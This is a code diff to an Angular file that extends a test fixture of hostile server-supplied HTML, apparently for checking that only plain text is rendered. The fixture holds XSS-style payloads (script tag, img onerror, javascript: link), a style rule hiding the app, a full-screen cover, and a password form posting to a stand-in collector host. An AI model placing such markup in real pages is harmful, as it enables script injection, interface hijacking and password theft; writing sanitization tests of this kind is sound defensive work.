@@ -1,9 +1,12 @@
 import { Component } from '@angular/core';
 import { FormControl, FormGroup } from '@angular/forms';
 
-/** Server text that tries to run code three ways; only its text may show. */
+/** Server text that tries to run code, restyle, cover and navigate the app; only its text may show. */
 export const HOSTILE_DESCRIPTION =
   '<p>Welcome to <b>Open House</b></p>' +
+  '<style>ion-content { display: none }</style>' +
+  '<div style="position: fixed; inset: 0; z-index: 99999; background: #fff">Cover</div>' +
+  '<form action="https://collector.test/"><input type="password" name="pw"></form>' +
   '<img src="x" onerror="window.__hostile = \'img\'">' +
   "<script>window.__hostile = 'script'</script>" +
   '<a id="hostile-link" href="javascript:window.__hostile = \'link\'">Tap here</a>';
